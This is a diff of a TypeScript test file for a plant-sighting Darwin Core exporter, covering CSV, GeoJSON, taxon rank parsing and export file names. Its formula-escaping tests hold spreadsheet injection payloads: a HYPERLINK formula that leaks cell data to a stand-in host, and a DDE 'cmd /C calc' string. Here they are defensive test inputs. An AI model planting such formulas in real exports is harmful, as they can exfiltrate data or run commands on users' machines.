@@ -1,7 +1,7 @@
 import { parse } from 'csv-parse/sync';
-import { strFromU8, unzipSync } from 'fflate';
 import { describe, expect, it } from 'vitest';
-import { DWC_COLUMNS, exportNames, occurrenceOf, occurrencesCsv, occurrencesGeoJson, occurrencesZip, type ExportedSighting } from './darwinCore';
+import { DWC_COLUMNS, exportNames, formulaSafe, occurrenceOf, occurrencesCsv, occurrencesGeoJson, rankOf, unFormulaSafe,
+  type ExportedSighting } from './darwinCore';
 
 const sighting = (over: Partial<ExportedSighting> = {}): ExportedSighting => ({
   occurrenceID: '5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f',
@@ -13,53 +13,93 @@ const sighting = (over: Partial<ExportedSighting> = {}): ExportedSighting => ({
   uncertainty: 12,
   remarks: '',
   photoCount: 2,
+  family: 'Primulaceae',
+  scientificNameAuthorship: 'Orlev',
+  taxonRank: '',
+  individualCount: null,
+  habitat: '',
+  modified: '2026-06-14T07:31:00.000Z',
   ...over,
 });
+const WHO = { recordedBy: 'Ana Šimić', licence: 'CC0-1.0' as const };
 
 describe('Darwin Core occurrences', () => {
-  it('carries the standard terms and values, photographs named in associatedMedia', () => {
-    expect(occurrenceOf(sighting())).toEqual({
+  it('carries the standard terms and values', () => {
+    expect(occurrenceOf(sighting({ individualCount: 4, habitat: 'scree' }), WHO)).toEqual({
       occurrenceID: '5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f',
       basisOfRecord: 'HumanObservation',
+      occurrenceStatus: 'present',
       scientificName: 'Primula hallamii Orlev',
+      scientificNameAuthorship: 'Orlev',
+      taxonRank: 'species',
+      kingdom: 'Plantae',
+      family: 'Primulaceae',
       vernacularName: 'Hallam primrose',
       eventDate: '2026-06-14T09:30:00+02:00',
       decimalLatitude: '46.520113',
       decimalLongitude: '7.954021',
       coordinateUncertaintyInMeters: '12',
       geodeticDatum: 'EPSG:4326',
+      individualCount: '4',
+      habitat: 'scree',
       occurrenceRemarks: '',
-      associatedMedia: '5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f-1.jpg | 5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f-2.jpg',
+      recordedBy: 'Ana Šimić',
+      license: 'http://creativecommons.org/publicdomain/zero/1.0/legalcode',
+      modified: '2026-06-14T07:31:00.000Z',
     });
   });
 
-  it('leaves position, datum and media empty for a sighting without them', () => {
-    const r = occurrenceOf(sighting({ latitude: null, longitude: null, uncertainty: null, photoCount: 0 }));
-    expect([r.decimalLatitude, r.decimalLongitude, r.coordinateUncertaintyInMeters, r.geodeticDatum, r.associatedMedia]).toEqual(['', '', '', '', '']);
+  it('leaves position, datum and count empty for a sighting without them', () => {
+    const r = occurrenceOf(sighting({ latitude: null, longitude: null, uncertainty: null }), WHO);
+    expect([r.decimalLatitude, r.decimalLongitude, r.coordinateUncertaintyInMeters, r.geodeticDatum, r.individualCount]).toEqual(['', '', '', '', '']);
   });
 
-  it('reads back from the CSV unchanged, whatever the note holds', () => {
-    const remarks = ['plain', 'with, comma', 'a "quoted" word', 'two\nlines', ' leading blank', 'trailing blank ', 'naïve ü — ∅', ''];
-    const records = remarks.map((r, i) => occurrenceOf(sighting({ remarks: r, occurrenceID: `id-${i}` })));
+  it.each([
+    ['Draba nivalis', 'species'], ['Silene acaulis subsp. kelbrinensis', 'subspecies'], ['Saxifraga oppositifolia var. alba', 'variety'],
+    ['Gentiana verna f. alba Hegi', 'form'],
+  ])('takes the rank of %j from its name: %s', (name, rank) => {
+    expect(rankOf(name)).toBe(rank);
+  });
+
+  it.each([
+    ['=HYPERLINK("http://x.invalid/?leak="&A2,"Open")', `'=HYPERLINK("http://x.invalid/?leak="&A2,"Open")`],
+    ['+SUM(1,2)', "'+SUM(1,2)"], ['-2+3', "'-2+3"], ['@SUM(A1)', "'@SUM(A1)"], ['\tx', "'\tx"], ['\rx', "'\rx"],
+    ['Draba nivalis', 'Draba nivalis'], ['x=1', 'x=1'], ['', ''],
+  ])('a catalogue value %j is written %j, and read back as it was', (value, written) => {
+    expect(formulaSafe(value)).toBe(written);
+    expect(unFormulaSafe(written)).toBe(value);
+  });
+
+  it('writes catalogue names formula-safe and the person\'s own words as typed', () => {
+    const r = occurrenceOf(sighting({ scientificName: '=cmd|" /C calc"!A0', vernacularName: '+SUM(1,2)', family: '@x', remarks: '=1+1', habitat: '-wet' }),
+      { recordedBy: '=me', licence: 'CC-BY-4.0' });
+    expect([r.scientificName, r.vernacularName, r.family, r.occurrenceRemarks, r.habitat, r.recordedBy])
+      .toEqual(['\'=cmd|" /C calc"!A0', "'+SUM(1,2)", "'@x", '=1+1', '-wet', '=me']);
+  });
+
+  it('reads back from the CSV unchanged, whatever the note holds; the CSV starts with a byte-order mark', () => {
+    const remarks = ['plain', 'with, comma', 'a "quoted" word', 'two\nlines', 'a\ttab', ' leading blank', 'trailing blank ', 'naïve ü — ∅ Ледник 雪', ''];
+    const records = remarks.map((r, i) => occurrenceOf(sighting({ remarks: r, occurrenceID: `id-${i}` }), WHO));
     const csv = occurrencesCsv(records);
-    expect(csv.split('\r\n')[0]).toBe(DWC_COLUMNS.join(','));
-    const back = parse(csv, { columns: true, skip_empty_lines: true });
-    expect(back).toEqual(records);
+    expect(csv.startsWith('\uFEFF' + DWC_COLUMNS.join(',') + '\r\n')).toBe(true);
+    expect(parse(csv, { columns: true, skip_empty_lines: true, bom: true })).toEqual(records);
   });
 
-  it('writes GeoJSON points longitude first, and no geometry where there is no position', () => {
-    const doc = JSON.parse(occurrencesGeoJson([occurrenceOf(sighting()), occurrenceOf(sighting({ occurrenceID: 'x', latitude: null, longitude: null }))]));
+  it('writes GeoJSON points longitude first, numbers as numbers, and no geometry where there is no position', () => {
+    const doc = JSON.parse(occurrencesGeoJson([occurrenceOf(sighting({ individualCount: 3 }), WHO),
+      occurrenceOf(sighting({ occurrenceID: 'x', latitude: null, longitude: null, uncertainty: null }), WHO)]));
     expect(doc.type).toBe('FeatureCollection');
     expect(doc.features.map((f: any) => f.geometry)).toEqual([{ type: 'Point', coordinates: [7.954021, 46.520113] }, null]);
-    expect(doc.features[0].properties.basisOfRecord).toBe('HumanObservation');
+    const [p, q] = doc.features.map((f: any) => f.properties);
+    expect([p.decimalLatitude, p.decimalLongitude, p.coordinateUncertaintyInMeters, p.individualCount, p.basisOfRecord])
+      .toEqual([46.520113, 7.954021, 12, 3, 'HumanObservation']);
+    expect([q.decimalLatitude, q.coordinateUncertaintyInMeters, q.individualCount]).toEqual([null, null, null]);
   });
 
-  it('puts both files and the photographs, byte for byte, in the ZIP', () => {
-    const names = exportNames(new Date(2026, 5, 14, 9, 30));
-    expect(names.zip).toBe('sylvenna-sightings-2026-06-14.zip');
-    const photo = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3, 0, 255, 0xff, 0xd9]);
-    const zip = unzipSync(occurrencesZip(names, 'a,b\r\n', '{}', [{ name: 'p-1.jpg', data: photo }]));
-    expect(Object.keys(zip).sort()).toEqual([names.csv, names.geojson, 'p-1.jpg'].sort());
-    expect([strFromU8(zip[names.csv]), strFromU8(zip[names.geojson]), [...zip['p-1.jpg']]]).toEqual(['a,b\r\n', '{}', [...photo]]);
+  it('names the files by the second of the export, so two of one day keep apart', () => {
+    const a = exportNames(new Date(2026, 5, 14, 9, 30, 5));
+    expect(a).toEqual({ csv: 'sylvenna-sightings-2026-06-14-093005.csv', geojson: 'sylvenna-sightings-2026-06-14-093005.geojson',
+      zip: 'sylvenna-sightings-2026-06-14-093005.zip' });
+    expect(exportNames(new Date(2026, 5, 14, 17, 2, 0)).zip).not.toBe(a.zip);
   });
 });
